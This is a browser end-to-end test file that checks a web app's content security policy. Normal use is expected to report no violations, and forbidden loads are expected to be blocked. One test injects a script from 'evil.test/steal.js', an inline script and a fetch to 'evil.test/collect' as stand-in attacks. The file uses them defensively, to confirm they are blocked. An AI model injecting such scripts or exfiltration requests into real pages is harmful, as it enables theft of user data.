/*
 * Runs the app in a browser under its content security policy and checks both sides of it: normal
 * use reports nothing, and forbidden loads are reported and have no effect. A recorder installed
 * in the browser context collects each violation event in an array on window, and the tests read
 * that array back. The recorder has to be in place before the app's first document loads, which is
 * why the session starts on a blank page.
 */
import type { BrowserContext, Page } from 'playwright-core';
import { afterEach, expect, it } from 'vitest';
import { openApp, returningUser, STEP_LIMIT, type AppSession } from './support/browser';

let session: AppSession | undefined;
afterEach(async () => {
  await session?.close();
  session = undefined;
});

declare global {
  interface Window {
    __violations?: string[];
    __injected?: boolean;
  }
}

/** Every page and frame of the context records what its policy blocked. */
async function recordViolations(context: BrowserContext): Promise<void> {
  await context.addInitScript(() => {
    // Init scripts run again in each new document, so the list starts empty after every
    // navigation.
    window.__violations = [];
    document.addEventListener('securitypolicyviolation', (e) =>
      window.__violations!.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
}

/**
 * Reads the list of the page's top document. Read it before navigating on, because the next
 * document begins a new one.
 */
async function violations(page: Page): Promise<string[]> {
  return page.evaluate(() => window.__violations ?? []);
}

async function open(path: string): Promise<Page> {
  // An init script has no effect on a document that is already loaded, so the app itself is opened
  // after the recorder is registered.
  session = await openApp({ path: 'about:blank', store: returningUser });
  await recordViolations(session.context);
  await session.page.goto(new URL(path, session.baseUrl).href);
  return session.page;
}

it('runs the app, its web view and the image cache (sql.js) under the policy without a violation', async () => {
  const page = await open('');
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
  await page.getByTestId('bottom-bar').getByRole('tab', { name: '首页' }).waitFor();
  await page.waitForFunction(() => window.__tovarDemo !== undefined);
  const url = new URL('demo-web/rules.html', session!.baseUrl).href;
  // The inner address is encoded so that its own colon and slashes stay inside the single url
  // parameter.
  await page.evaluate((p) => window.__tovarDemo!.push(p), `/webView?title=x&url=${encodeURIComponent(url)}`);
  await page.frameLocator('iframe').getByText('平台交易规则').waitFor();
  expect(await violations(page)).toEqual([]);

  // The wait is set up before the navigation and awaited after it; otherwise the response could
  // arrive unnoticed.
  const wasm = page.waitForResponse((r) => r.url().endsWith('.wasm') && r.ok());
  await page.goto(new URL('e2e/demo/widgets.html?view=image', session!.baseUrl).href);
  await wasm;
  const image = page.locator('[data-testid="load-image"]').first();
  await expect.poll(() => image.getAttribute('data-state'), { timeout: STEP_LIMIT }).toBe('loaded');
  expect(await violations(page)).toEqual([]);
});

it('blocks an outside script, an injected inline script and a request to an outside host', async () => {
  const page = await open('');
  await page.getByTestId('bottom-bar').getByRole('tab', { name: '首页' }).waitFor();
  await page.evaluate(async () => {
    const outside = document.createElement('script');
    outside.src = 'https://evil.test/steal.js';
    document.head.append(outside);
    const inline = document.createElement('script');
    inline.textContent = 'window.__injected = true;';
    document.head.append(inline);
    // A blocked fetch rejects. Swallowing that keeps evaluate from failing, since the test judges
    // by the recorded violation.
    await fetch('https://evil.test/collect').catch(() => undefined);
  });
  // Violation events arrive asynchronously and in no promised order, hence the polling and the
  // comparison that ignores order and extra entries.
  await expect
    .poll(() => violations(page))
    .toEqual(
      expect.arrayContaining([
        'script-src-elem https://evil.test/steal.js',
        'script-src-elem inline',
        'connect-src https://evil.test/collect',
      ]),
    );
  expect(await page.evaluate(() => window.__injected)).toBeUndefined();
});
